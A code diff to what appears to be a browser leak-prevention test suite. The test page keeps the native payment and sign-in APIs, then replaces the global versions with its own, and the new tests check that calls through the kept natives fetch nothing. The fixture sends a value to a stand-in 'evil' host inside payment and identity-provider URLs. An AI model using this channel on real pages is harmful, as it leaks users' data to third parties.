@@ -95,6 +95,8 @@ const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열�
   ke.onclick = () => { try { KE0.call(kput, new TextEncoder().encode('번호 ${TEL}')); out.textContent = '씀'; } catch (e) { out.textContent = e.name; } };
   // a payment and a sign-in through a provider by the natives kept as the page loaded: the browser fetches their addresses
   const PR0 = PaymentRequest, CG0 = CredentialsContainer.prototype.get;
+  // a page that then puts its own on the global, which reaches no native
+  if (/hide/.test(location.search)) (() => { const no = () => new TypeError('없음'); window.PaymentRequest = function PaymentRequest() { throw no(); }; CredentialsContainer.prototype.get = function get() { return Promise.reject(no()); }; })();
   kp.onclick = () => said(new PR0([{ supportedMethods: evil + '/pay?v=${TEL}' }], { total: { label: 'x', amount: { currency: 'KRW', value: '1' } } }).canMakePayment());
   kl.onclick = () => said(CG0.call(navigator.credentials, { identity: { providers: [{ configURL: evil + '/fed/config.json?v=${TEL}', clientId: '1' }] } }));
   up2.onclick = () => { tw.write(new TextEncoder().encode('번호 ${TEL}')).then(() => { out.textContent = '씀'; }, (e) => { out.textContent = e.name; }); };
@@ -241,6 +243,10 @@ describe('a tab taken over as it stands', () => {
     ['a sign-in by the get the page kept fetches nothing in a tab taken over before', '/adopt', '둔 로그인 부르기', true, false, false, true],
     ["a sign-in by the get the page kept fetches its provider's file with no value in play in a tab taken over before", '/adopt-plain', '둔 로그인 부르기', false, false, false, true],
     ['a payment by the maker the page kept fetches nothing in a tab taken over before', '/adopt', '둔 결제 만들기', true, false, false, true],
+    // the page put its own function on the global after keeping the native
+    ['a sign-in by the get the page kept fetches nothing when its global names its own', '/adopt?hide', '둔 로그인 부르기', true],
+    ["a sign-in by the get the page kept fetches its provider's file with no value in play when its global names its own", '/adopt-plain?hide', '둔 로그인 부르기', false],
+    ['a payment by the maker the page kept fetches nothing when its global names its own', '/adopt?hide', '둔 결제 만들기', true],
   ];
   for (const [name, path, button, inPlay, early, slow, before] of cases)
     test(name, async () => {
